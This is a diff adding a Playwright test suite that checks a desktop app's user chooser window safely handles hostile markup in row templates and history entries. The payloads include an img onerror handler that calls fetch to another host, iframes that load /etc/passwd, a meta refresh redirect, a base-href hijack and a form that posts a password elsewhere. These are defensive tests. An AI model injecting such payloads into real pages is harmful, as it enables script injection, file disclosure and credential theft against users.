@@ -4,6 +4,7 @@
 import type { Page } from "playwright-core";
 import { afterEach, describe, expect, it } from "vitest";
 import { clickClosing } from "../desktop-harness";
+import { recordingServer } from "../recording-server";
 import { consoleErrors } from "./built-shell";
 import { signedInOnDmTab, type OnDmTab } from "./dm-tab";
 
@@ -140,6 +141,51 @@ describe("the user chooser window", () => {
     const gone = closed(chooser);
     await clickClosing(dialogButton(chooser, cancel));
     await gone;
+    expect(errors).toEqual([]);
+  });
+});
+
+describe("the user chooser window against a server whose row templates and history carry hostile markup", () => {
+  /** Each payload goes into the item lists' row template and after every history entry's memo and summary. */
+  const PAYLOADS: [string, (elsewhere: string) => string][] = [
+    ["an image with an error handler", (elsewhere) => `<img src="x" onerror="window.hostileRan = true; fetch('${elsewhere}/image')">`],
+    ["frames of local files", () => '<iframe src="file:///etc/hostname"></iframe><iframe src="file:///etc/passwd"></iframe><iframe src="file:///"></iframe>'],
+    ["a refresh to another site", (elsewhere) => `<meta http-equiv="refresh" content="0;url=${elsewhere}/refresh">`],
+    ["a base address on another site", (elsewhere) => `<base href="${elsewhere}/base/">`],
+    ["a form posting to another site", (elsewhere) => `<form action="${elsewhere}/phish" method="post"><input name="pw" value="secret"><button>Go</button></form>`],
+  ];
+
+  it.each(PAYLOADS)("%s: nothing loads, nothing moves, nothing goes elsewhere, and the chooser still chooses", async (_name, payload) => {
+    const elsewhere = await recordingServer(() => ({}));
+    cleanUps.push(() => elsewhere.close());
+    const signed = await signedIn();
+    signed.server.sample.switches.hostileMarkup = payload(elsewhere.origin);
+    const { chooser, errors } = await openChooser(signed);
+    const address = chooser.url();
+
+    await chooser.locator(".co-sel-tabs li.co-sel-search a").click();
+    await chooser.locator('.co-sel-side .co-sel-search input[name="keyword"]').fill("Alice");
+    await chooser.locator(".co-sel-side .co-sel-search form button").click();
+    await chooser.locator(".co-sel-chooser-items.co-sel-search tbody tr", { hasText: "Alice Brown" }).waitFor();
+    await chooser.locator(".co-sel-tabs li.co-sel-history a").click();
+    const row = chooser.locator(".co-sel-chooser-items.co-sel-history tbody tr", { hasText: "Hanako Suzuki" });
+    await row.waitFor();
+
+    const page = await chooser.evaluate(() => ({
+      base: document.baseURI,
+      ran: "hostileRan" in window,
+      brought: Array.from(document.body.querySelectorAll("meta, base, iframe, frame, object, embed, link, [onerror]"), (element) => element.outerHTML),
+    }));
+    expect(page).toEqual({ base: address, ran: false, brought: [] });
+    expect(chooser.frames()).toHaveLength(1);
+    expect(chooser.url()).toBe(address);
+
+    await row.locator("td.co-sel-button input").click();
+    const gone = closed(chooser);
+    await clickClosing(dialogButton(chooser, "OK"));
+    await gone;
+    await expectTalkWith(signed.main, "Hanako Suzuki");
+    expect(elsewhere.seen.map((request) => request.url)).toEqual([]);
     expect(errors).toEqual([]);
   });
 });
